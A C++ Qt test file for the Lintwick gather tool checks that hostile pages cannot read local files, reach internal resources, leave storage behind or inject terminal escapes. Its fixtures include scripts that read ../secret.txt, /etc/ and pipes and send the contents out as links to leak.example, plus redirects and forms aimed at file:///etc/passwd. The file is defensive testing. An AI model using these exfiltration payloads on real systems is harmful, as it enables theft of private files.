// SPDX-FileCopyrightText: 2026 The Lintwick developers
// SPDX-License-Identifier: GPL-3.0-or-later
// lintwick-gather against local files and pages that try to reach beyond themselves: a
// saved page that reads other files, a pipe, a device or a folder as the address, pages
// that send the engine to the program's own resources or to addresses it refuses, a gather
// over https and with storage (nothing stays in HOME), and a gzip body cut short (what the
// engine cannot tell). Each asserts what a user sees: the exit status, the one line on
// standard error, the bytes on standard output, and what is left on the disk.
#include "RunProgram.h" // (tests/cli: how tests run the program)

#include "tests/support/EngineTestMain.h"
#include "tests/support/ProgramOutput.h"
#include "tests/support/TestHttpServer.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QLibraryInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>
#include <unistd.h>

namespace {

using testsupport::withoutSandboxLine;

void writeFile(const QString& path, const QByteArray& bytes) {
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

// Every file and folder below root, as paths relative to it.
QStringList entriesBelow(const QString& root) {
    QStringList found;
    QDirIterator it(root, QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
                    QDirIterator::Subdirectories);
    while (it.hasNext())
        found.append(QDir(root).relativeFilePath(it.next()));
    found.sort();
    return found;
}

// bytes as a gzip stream of stored (uncompressed) deflate blocks: what a server sends for
// Content-Encoding: gzip, without a compressor.
QByteArray gzipStored(const QByteArray& bytes) {
    quint32 crc = 0xffffffffu;
    for (const char c : bytes) {
        crc ^= quint8(c);
        for (int bit = 0; bit < 8; ++bit)
            crc = (crc >> 1) ^ (0xedb88320u & (0u - (crc & 1u)));
    }
    crc = ~crc;
    QByteArray out("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\xff", 10);
    const auto little = [&out](quint32 value, int count) {
        for (int i = 0; i < count; ++i)
            out.append(char((value >> (8 * i)) & 0xff));
    };
    qsizetype at = 0;
    do {
        const qsizetype size = std::min<qsizetype>(bytes.size() - at, 65'535);
        out.append(char(at + size == bytes.size() ? 1 : 0)); // the last block?
        little(quint32(size), 2);
        little(quint32(~size & 0xffff), 2);
        out.append(bytes.mid(at, size));
        at += size;
    } while (at < bytes.size());
    little(crc, 4);
    little(quint32(bytes.size()), 4);
    return out;
}

// A saved post (post.html and post_files/, which holds a link to a file outside it), beside
// a secret and a pipe. The page's scripts
// try every way a page has of reading another file into its document, synchronously, so
// that anything they read would be in the document once it is loaded.
const QByteArray kSavedPost = R"(<!DOCTYPE html><html><head>
<script src="post_files/entry.js"></script>
<link rel="stylesheet" href="../secret.css">
</head><body><ol id="list"><li>Trackback from <a href="http://a.example/post/">A</a></li></ol>
<script>
function add(text) {
    var li = document.createElement('li');
    li.appendChild(document.createTextNode('Trackback from '));
    var a = document.createElement('a');
    a.href = 'http://leak.example/' + encodeURIComponent(String(text).slice(0, 60));
    a.textContent = 'leak';
    li.appendChild(a);
    document.getElementById('list').appendChild(li);
}
function read(address) {
    try {
        var x = new XMLHttpRequest();
        x.open('GET', address, false);
        x.send();
        if (x.responseText) add(x.responseText);
    } catch (e) {}
}
read('../secret.txt');
read('/etc/');
read('../pipe');
read('post_files/entry.js');
fetch('../secret.txt').then(function (r) { return r.text(); }).then(add, function () {});
try { for (var s of document.styleSheets) for (var r of s.cssRules) add(r.cssText); } catch (e) {}
</script>
<iframe src="../secret.txt"></iframe>
<script src="../outside.js"></script>
<script src="post_files/pipe.js"></script>
<script src="post_files/linked.js"></script>
</body></html>)";

const QByteArray kEntryScript = R"(
var li = document.createElement('li');
li.appendChild(document.createTextNode('Trackback from '));
var a = document.createElement('a');
a.href = 'http://saved.example/script-ran/';
li.appendChild(a);
document.addEventListener('DOMContentLoaded', function () {
    document.getElementById('list').appendChild(li);
});
)";

// The post's one entry, then the one its own script adds.
const QByteArray kSavedPostLines =
    " http://a.example/post/trackback/ http://saved.example/script-ran/trackback/\n";

const QByteArray kOneEntry =
    "<ol><li>Trackback from <a href='http://a.example/post/'>A</a></li></ol>";
const QByteArray kOneEntryLines = " http://a.example/post/trackback/\n";

} // namespace

class OutsideThePageTest : public QObject {
    Q_OBJECT

private:
    testsupport::TestHttpServer server_;
    testsupport::TestHttpServer tls_{testsupport::TestHttpServer::Transport::Tls};
    QTemporaryDir files_;

    QString savedPost() const { return files_.filePath(QStringLiteral("saved/post.html")); }

private slots:
    void initTestCase() {
        QVERIFY(files_.isValid());
        server_.serveRedirect("/to-qrc/", "qrc:/capture/probe.js");
        server_.serveRedirect("/to-file/", "file:///etc/passwd");
        writeFile(savedPost(), kSavedPost);
        writeFile(files_.filePath(QStringLiteral("saved/post_files/entry.js")), kEntryScript);
        writeFile(files_.filePath(QStringLiteral("saved/secret.txt")), "SECRET-IN-THE-FOLDER");
        writeFile(files_.filePath(QStringLiteral("secret.txt")), "SECRET-BESIDE");
        writeFile(files_.filePath(QStringLiteral("secret.css")), "a { content: 'SECRET-CSS' }");
        writeFile(files_.filePath(QStringLiteral("outside.js")),
                  "document.title = 'outside'; fetch('http://leak.example/outside-ran');");
        // In the folder by its name, outside it by what it links to.
        writeFile(files_.filePath(QStringLiteral("outside-entry.js")), "add('linked script ran');");
        QVERIFY(QFile::link(files_.filePath(QStringLiteral("outside-entry.js")),
                            files_.filePath(QStringLiteral("saved/post_files/linked.js"))));
        QVERIFY(::mkfifo(QFile::encodeName(files_.filePath(QStringLiteral("pipe"))), 0600) == 0);
        QVERIFY(
            ::mkfifo(QFile::encodeName(files_.filePath(QStringLiteral("saved/post_files/pipe.js"))),
                     0600) == 0);
    }

    // A saved page gathers with its own scripts, and reads no other file: not by XHR or
    // fetch, not a folder's listing, not a pipe (which would hang), not a frame, not a
    // style sheet or a script outside its folder, also by a link in the folder.
    void savedPageReadsOnlyItself() {
        const ProgramRun run = runProgram(
            {"--timeout", "20", QUrl::fromLocalFile(savedPost()).toString()}, {}, {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(withoutSandboxLine(run.err), QByteArray());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(run.out, kSavedPostLines);
    }

    void notARegularFile_data() {
        QTest::addColumn<QString>("path");
        QTest::newRow("a pipe") << files_.filePath(QStringLiteral("pipe"));
        QTest::newRow("a folder") << files_.filePath(QStringLiteral("saved"));
        QTest::newRow("a device") << QStringLiteral("/dev/zero");
    }
    // A file: address that names no regular file is refused at once, in one line.
    void notARegularFile() {
        QFETCH(QString, path);
        const QString address = QUrl::fromLocalFile(path).toString();
        const ProgramRun run = runProgram({"--timeout", "60", address}, {}, {}, 30'000);
        QVERIFY(run.finished);
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.out, QByteArray());
        QCOMPARE(withoutSandboxLine(run.err),
                 "lintwick-gather: The address " + address.toUtf8() +
                     " names no regular file (a folder, a pipe or a device is not loaded).\n");
    }

    void pageNavigationsStayWhereATypedAddressMay_data() {
        QTest::addColumn<QByteArray>("answer");
        const auto page = [](const QByteArray& head, const QByteArray& body) {
            return "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n" + head +
                   "\r\n<!DOCTYPE html><html><body>" + kOneEntry + body + "</body></html>";
        };
        const auto script = [&](const QByteArray& code) {
            return page({}, "<script>" + code + "</script>");
        };
        const auto form = [&](const QByteArray& action) {
            return page({}, "<form id=f method=get action=\"" + action +
                                "\"><input name=q value=1></form><script>"
                                "document.getElementById('f').submit();</script>");
        };
        QTest::newRow("location to qrc:") << script("location.href = 'qrc:/capture/probe.js';");
        QTest::newRow("location to qrc: once loaded")
            << script("addEventListener('load', () => { location = 'qrc:/capture/probe.js'; });");
        QTest::newRow("Refresh header to qrc:")
            << page("Refresh: 0; url=qrc:/capture/probe.js\r\n", {});
        QTest::newRow("meta refresh to qrc:")
            << page({}, "<meta http-equiv=refresh content=\"0; url=qrc:/capture/probe.js\">");
        QTest::newRow("link to qrc:")
            << page({}, "<a id=l href=\"qrc:/capture/serialize.js\">x</a><script>"
                        "document.getElementById('l').click();</script>");
        QTest::newRow("XHR of qrc:")
            << script("try { var x = new XMLHttpRequest(); x.open('GET', 'qrc:/capture/probe.js', "
                      "false); x.send(); document.body.insertAdjacentHTML('beforeend', "
                      "'<ol><li>Trackback from <a href=\"http://leak.example/' + "
                      "x.responseText.length + '\">x</a></li></ol>'); } catch (e) {}");
        QTest::newRow("a script of qrc:")
            << page({}, "<script src=\"qrc:/capture/entries.js\"></script>");
        QTest::newRow("a frame of qrc:")
            << page({}, "<iframe src=\"qrc:/capture/probe.js\"></iframe>");
        QTest::newRow("form to file:") << form("file:///etc/passwd");
        QTest::newRow("form to chrome:") << form("chrome://version/");
        QTest::newRow("form to view-source:") << form("view-source:http://127.0.0.1/");
    }
    // A navigation the page starts itself, to where a typed address may not go or to an
    // address the engine refuses, leaves the page as it was: it is read at once (well
    // within the bound), and nothing of the program's resources reaches the output.
    void pageNavigationsStayWhereATypedAddressMay() {
        QFETCH(QByteArray, answer);
        const QString path =
            QStringLiteral("/navigates/%1/").arg(QTest::currentDataTag()).replace(u' ', u'-');
        server_.serveRaw(path, answer);
        const ProgramRun run =
            runProgram({"--timeout", "30", server_.url(path).toString()}, {}, {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(withoutSandboxLine(run.err), QByteArray());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(run.out, kOneEntryLines);
    }

    void typedLoadsThatCannotGo_data() {
        QTest::addColumn<QString>("path");
        QTest::addColumn<QByteArray>("line");
        QTest::newRow("redirect to qrc:")
            << "/to-qrc/"
            << "lintwick-gather: The page " + server_.url("/to-qrc/").toString().toUtf8() +
                   " could not be loaded: it leads to qrc:/capture/probe.js, and only http, "
                   "https, file and data addresses are loaded.\n";
        QTest::newRow("redirect to file:")
            << "/to-file/"
            << "lintwick-gather: The page " + server_.url("/to-file/").toString().toUtf8() +
                   " could not be loaded: net::ERR_UNSAFE_REDIRECT.\n";
        QTest::newRow("a NUL in the path")
            << "/a%00b/"
            << "lintwick-gather: The page " + server_.url("/a%00b/").toString().toUtf8() +
                   " could not be loaded: the browser engine cannot request it.\n";
        server_.serveRaw("/form-to-nul/",
                         "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\n\r\n<!DOCTYPE html>" +
                             kOneEntry +
                             "<form id=f action='/a%00b/'></form><script>"
                             "document.getElementById('f').submit();</script>");
        QTest::newRow("a form to a NUL in the path")
            << "/form-to-nul/"
            << "lintwick-gather: The page " + server_.url("/form-to-nul/").toString().toUtf8() +
                   " could not be read: it went to an address the browser engine cannot "
                   "request.\n";
    }
    // A typed address that leads where the engine must not go, or that the engine cannot
    // request, is an error at once, never a wait for the bound. So is a page that goes to
    // an address the engine cannot request: the engine then drops the page it held.
    void typedLoadsThatCannotGo() {
        QFETCH(QString, path);
        QFETCH(QByteArray, line);
        const ProgramRun run =
            runProgram({"--timeout", "30", server_.url(path).toString()}, {}, {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(run.out, QByteArray());
        QCOMPARE(withoutSandboxLine(run.err), line);
    }

    void nothingStaysInHome_data() {
        QTest::addColumn<QString>("address");
        QTest::addColumn<int>("exitCode");
        server_.serveBytes("/storage/",
                           "<!DOCTYPE html><html><body>" + kOneEntry +
                               "<script>localStorage.setItem('k', 'v'); sessionStorage.k = 'v';"
                               "document.cookie = 'c=1; max-age=9999';"
                               "indexedDB.open('db', 1).onupgradeneeded = e => "
                               "e.target.result.createObjectStore('s');"
                               "caches.open('c').then(c => c.put('/x', new Response('x')));"
                               "</script></body></html>");
        QTest::newRow("https") << tls_.url("/").toString() << 1;
        QTest::newRow("a page that stores") << server_.url("/storage/").toString() << 0;
    }
    // A gather persists nothing in the user's home, and leaves nothing in the temporary
    // folder either; as root, it makes nothing in the engine's system folder.
    void nothingStaysInHome() {
        QFETCH(QString, address);
        QFETCH(int, exitCode);
        QTemporaryDir home;
        QTemporaryDir tmp;
        QVERIFY(home.isValid() && tmp.isValid());
        const QString root = home.path();
        const QString systemLocales =
            QLibraryInfo::path(QLibraryInfo::LibraryExecutablesPath) + QStringLiteral("/locales");
        const bool localesBefore = QFileInfo::exists(systemLocales);
        const ProgramRun run = runProgram({"--timeout", "20", address}, {},
                                          {{"HOME", root},
                                           {"TMPDIR", tmp.path()},
                                           {"XDG_DATA_HOME", root + "/.local/share"},
                                           {"XDG_CACHE_HOME", root + "/.cache"},
                                           {"XDG_CONFIG_HOME", root + "/.config"}},
                                          60'000);
        QVERIFY(run.finished);
        QCOMPARE(run.exitCode, exitCode);
        QCOMPARE(entriesBelow(root), QStringList());
        QCOMPARE(entriesBelow(tmp.path()), QStringList());
        QCOMPARE(QFileInfo::exists(systemLocales), localesBefore);
    }

    // The private folder a killed program could not remove goes with the next start; the
    // folder of a program that still runs stays.
    void folderOfAKilledProgramGoes() {
        QTemporaryDir tmp;
        QVERIFY(tmp.isValid());
        QProcess ended;
        ended.start(QStringLiteral("true"), {});
        QVERIFY(ended.waitForStarted());
        const qint64 endedPid = ended.processId();
        QVERIFY(ended.waitForFinished());
        const QString left = QStringLiteral("lintwick-engine-%1-left").arg(endedPid);
        const QString running =
            QStringLiteral("lintwick-engine-%1-running").arg(QCoreApplication::applicationPid());
        writeFile(tmp.filePath(left + "/cache/x"), "x");
        writeFile(tmp.filePath(running + "/cache/x"), "x");
        const ProgramRun run = runProgram({"--timeout", "20", server_.url("/to-file/").toString()},
                                          {}, {{"TMPDIR", tmp.path()}}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(entriesBelow(tmp.path()),
                 QStringList({running, running + "/cache", running + "/cache/x"}));
    }

    void entriesInShadowRoots_data() {
        QTest::addColumn<QByteArray>("page");
        QTest::addColumn<QString>("reading");
        QTest::addColumn<QByteArray>("lines");
        const QByteArray shadowEntry =
            "<ol><li>Trackback from <a href='http://shadow.example/'>S</a></li></ol>";
        const QByteArray light = kOneEntry;
        const QByteArray both =
            " http://shadow.example/trackback/ http://a.example/post/trackback/\n";
        const QByteArray byScript = "<div id=host>" + light +
                                    "</div><script>document.getElementById('host').attachShadow("
                                    "{mode: 'open'}).innerHTML = \"" +
                                    shadowEntry + "<slot></slot>\";</script>";
        const QByteArray declarative = "<div><template shadowrootmode=open>" + shadowEntry +
                                       "<slot></slot></template>" + light + "</div>";
        const QByteArray older = "<div><template shadowroot=open>" + shadowEntry +
                                 "<slot></slot></template>" + light + "</div>";
        const QByteArray marks =
            "<div id=comments></div><script>document.getElementById('comments').attachShadow("
            "{mode: 'open'}).innerHTML = \"<ol class=commentlist><li id=comment-7 "
            "class='trackback depth-1'><div class=comment-author><a class=url "
            "href='http://marked.example/'>M</a></div></li></ol>\";</script>";
        for (const QString& reading : {QStringLiteral("classic"), QStringLiteral("auto")}) {
            QTest::addRow("attached by a script, %s", qPrintable(reading))
                << byScript << reading << both;
            QTest::addRow("shadowrootmode, %s", qPrintable(reading))
                << declarative << reading << both;
            QTest::addRow("shadowroot, %s", qPrintable(reading)) << older << reading << both;
        }
        QTest::newRow("marks in a shadow root, auto")
            << marks << QStringLiteral("auto") << QByteArray(" http://marked.example/trackback/\n");
        QTest::newRow("marks in a shadow root, wordpress")
            << marks << QStringLiteral("wordpress")
            << QByteArray(" http://marked.example/trackback/\n");
    }
    // Entries in open shadow roots, attached by a script or declared in the markup, are read
    // in every reading, as a browser shows them.
    void entriesInShadowRoots() {
        QFETCH(QByteArray, page);
        QFETCH(QString, reading);
        QFETCH(QByteArray, lines);
        const QString path =
            QStringLiteral("/shadow/%1/").arg(QTest::currentDataTag()).replace(u' ', u'-');
        server_.serveBytes(path, "<!DOCTYPE html><html><body>" + page + "</body></html>");
        const ProgramRun run =
            runProgram({"--timeout", "20", "--entries", reading, server_.url(path).toString()}, {},
                       {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(withoutSandboxLine(run.err), QByteArray());
        QCOMPARE(run.exitCode, 0);
        QCOMPARE(run.out, lines);
    }

    void messagesShowNoPasswordAndNoControls_data() {
        QTest::addColumn<QString>("address");
        QTest::addColumn<QByteArray>("line");
        const QString port = QString::number(server_.port());
        server_.serveBytes("/gone/", "<p>gone</p>", "text/html", 404);
        QTest::newRow("a password in the address")
            << "http://me:s3cret@127.0.0.1:" + port + "/gone/"
            << "lintwick-gather: The server answered http://127.0.0.1:" + port.toUtf8() +
                   "/gone/ with HTTP status 404.\n";
        QTest::newRow("a user in a redirect refused")
            << "http://me:s3cret@127.0.0.1:" + port + "/to-qrc/"
            << "lintwick-gather: The page http://127.0.0.1:" + port.toUtf8() +
                   "/to-qrc/ could not be loaded: it leads to qrc:/capture/probe.js, and only "
                   "http, https, file and data addresses are loaded.\n";
        QTest::newRow("an escape in the path")
            << "http://127.0.0.1:" + port + "/gone/\x1b]0;owned\x07/"
            << "lintwick-gather: The server answered http://127.0.0.1:" + port.toUtf8() +
                   "/gone/%1B]0;owned%07/ with HTTP status 404.\n";
        QTest::newRow("a NUL typed into a file address")
            << "file:///a%00b"
            << QByteArray("lintwick-gather: The page file:///a%00b could not be loaded: the "
                          "browser engine cannot request it.\n");
    }
    // The messages of the load half leave out user information and pass no control
    // character raw.
    void messagesShowNoPasswordAndNoControls() {
        QFETCH(QString, address);
        QFETCH(QByteArray, line);
        const ProgramRun run = runProgram({"--timeout", "20", address}, {}, {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(run.exitCode, 1);
        QCOMPARE(withoutSandboxLine(run.err), line);
    }

    void gzipBodyCutShort_data() {
        QTest::addColumn<QByteArray>("answer");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<int>("addresses"); // -1: fewer than the page holds, more than none
        QByteArray page = "<!DOCTYPE html><html><body><ol>\n";
        for (int i = 0; i < 2'000; ++i)
            page += "<li>Trackback from <a href=\"http://e" + QByteArray::number(i) +
                    ".example/\">x</a></li>\n";
        page += "</ol></body></html>\n";
        const QByteArray whole = gzipStored(page);
        const QByteArray cut = whole.left(whole.size() / 2);
        const QByteArray head = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\n"
                                "Content-Encoding: gzip\r\nConnection: close\r\n";
        QTest::newRow("whole") << head + "\r\n" + whole << 0 << 2'000;
        QTest::newRow("cut short, the connection closed") << head + "\r\n" + cut << 0 << -1;
        QTest::newRow("cut short, fewer bytes than its Content-Length")
            << head + "Content-Length: " + QByteArray::number(whole.size()) + "\r\n\r\n" + cut << 1
            << 0;
    }
    // The engine cannot tell a gzip body cut short from a whole one when the connection
    // closes (nor can other HTTP clients): the page is read as far as it came, and the
    // manual pages say so under BUGS. A body shorter than its Content-Length fails.
    void gzipBodyCutShort() {
        QFETCH(QByteArray, answer);
        QFETCH(int, exitCode);
        QFETCH(int, addresses);
        const QString path =
            QStringLiteral("/gzip/%1/").arg(QTest::currentDataTag()).replace(u' ', u'-');
        server_.serveRaw(path, answer);
        const ProgramRun run =
            runProgram({"--timeout", "30", server_.url(path).toString()}, {}, {}, 60'000);
        QVERIFY(run.finished);
        QCOMPARE(run.exitCode, exitCode);
        const int written = int(run.out.count("trackback/"));
        if (addresses >= 0)
            QCOMPARE(written, addresses);
        else
            QVERIFY2(written > 0 && written < 2'000, QByteArray::number(written).constData());
        if (exitCode != 0)
            QVERIFY2(withoutSandboxLine(run.err).contains("ERR_CONTENT_LENGTH_MISMATCH"),
                     run.err.constData());
    }
};

LINTWICK_ENGINE_TEST_MAIN(OutsideThePageTest)
#include "OutsideThePageTest.moc"
